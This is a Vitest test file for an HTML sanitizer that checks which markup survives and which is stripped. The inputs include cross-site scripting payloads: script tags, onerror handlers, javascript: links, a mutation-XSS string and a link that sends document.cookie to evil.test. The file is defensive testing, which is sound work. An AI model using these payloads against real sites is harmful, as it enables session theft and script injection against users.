// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

describe('sanitizeHtml keeps text, structure, http(s) pictures and links', () => {
  // Rows come back as they went in, except the `_blank` link. Its `rel` is not an allowed
  // attribute and survives only because the hook adds it after the attributes have been filtered.
  // `colspan="2"` stays because it is exempt from the address pattern, which it could not match.
  it.each([
    ['<p>你好<strong>世界</strong></p>', '<p>你好<strong>世界</strong></p>'],
    ['<ul><li>一</li><li>二</li></ul><h2>标题</h2><br>', '<ul><li>一</li><li>二</li></ul><h2>标题</h2><br>'],
    ['<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>', '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>'],
    ['<img src="https://img.test/a.png" alt="图">', '<img src="https://img.test/a.png" alt="图">'],
    ['<a href="http://news.test/1">链接</a>', '<a href="http://news.test/1">链接</a>'],
    [
      '<a href="https://news.test/1" target="_blank">新窗口</a>',
      '<a href="https://news.test/1" target="_blank" rel="noopener noreferrer">新窗口</a>',
    ],
    ['1 &lt; 2 &amp; 3', '1 &lt; 2 &amp; 3'],
    ['', ''],
  ])('%s', (html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected)
  })
})

describe('sanitizeHtml drops what can run, restyle or frame', () => {
  // A dropped element such as a form or button leaves its text behind, while script, style and svg
  // lose their content too. A picture or link with a refused address keeps its element and loses
  // only the attribute, hence the bare `<img>` and `<a>`. The `data:` picture depends on the
  // address hook: DOMPurify accepts such a `src` on an image by its own rule, whatever the address
  // pattern says.
  it.each([
    ['<script>alert(1)</script>文字', '文字'],
    ['<img src="https://img.test/a.png" onerror="alert(1)">', '<img src="https://img.test/a.png">'],
    ['<img src=x onerror=alert(1)>', '<img>'],
    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
    ['<img src="//evil.test/a.png">', '<img>'],
    ['<a href="javascript:alert(1)">点</a>', '<a>点</a>'],
    ['<a href=" jav&#x09;ascript:alert(1)">点</a>', '<a>点</a>'],
    ['<a href="/pages/my/my">相对</a>', '<a>相对</a>'],
    ['<a href="https://x.test" target="_top">顶</a>', '<a href="https://x.test">顶</a>'],
    ['<p style="position:fixed;top:0" class="x" id="y" data-a="1">样式</p>', '<p>样式</p>'],
    ['<style>body{display:none}</style>正文', '正文'],
    ['<iframe src="https://x.test"></iframe>框', '框'],
    ['<object data="https://x.test/a.swf"></object><embed src="https://x.test/a.swf">', ''],
    ['<form action="https://x.test"><input name="pwd"><button>提交</button></form>', '提交'],
    ['<svg><script>alert(1)</script><circle onload="alert(1)"/></svg>', ''],
    ['<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
    ['<base href="https://evil.test/"><meta http-equiv="refresh" content="0"><link rel="stylesheet" href="https://x.test/a.css">', ''],
    ['<div onclick="alert(1)" onmouseover="alert(2)">块</div>', '<div>块</div>'],
    // The address must start the value: an address further in does not make it one.
    ['<a href="javascript:fetch(\'https://evil.test/\'+document.cookie)">https://news.test</a>', '<a>https://news.test</a>'],
    ['<img src="javascript:alert(\'http://x.test/a.png\')">', '<img>'],
    ['<a href="data:text/html,https://x.test">点</a>', '<a>点</a>'],
    // An event attribute is dropped even when its value reads like an address.
    ['<a href="https://news.test/1" onclick="https://news.test/;alert(1)">链接</a>', '<a href="https://news.test/1">链接</a>'],
    ['<img src="https://img.test/a.png" onerror="https://img.test/b.png">', '<img src="https://img.test/a.png">'],
  ])('%s', (html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected)
  })

  it('answers a non-text with the empty text', () => {
    // The cast gets past the compiler to reach the runtime type check, which answers before
    // DOMPurify is called.
    expect(sanitizeHtml(undefined as unknown as string)).toBe('')
  })
})

describe('sanitizeHtml with lazy pictures', () => {
  it('marks pictures to load lazily and decode asynchronously, and only when asked', () => {
    const html = '<p>文</p><img src="https://img.test/a.png" loading="eager" onerror="alert(1)">'
    // The markup's own `loading="eager"` is filtered out like any attribute not on the list, then
    // the hook writes its own two values. Changing the order would lose them.
    expect(sanitizeHtml(html, { lazyPictures: true })).toBe(
      '<p>文</p><img src="https://img.test/a.png" loading="lazy" decoding="async">',
    )
    // The same markup again, right after a lazy call: the flag is shared by the module, so this
    // fails if it is not reset when a call ends.
    expect(sanitizeHtml(html)).toBe('<p>文</p><img src="https://img.test/a.png">')
  })
})
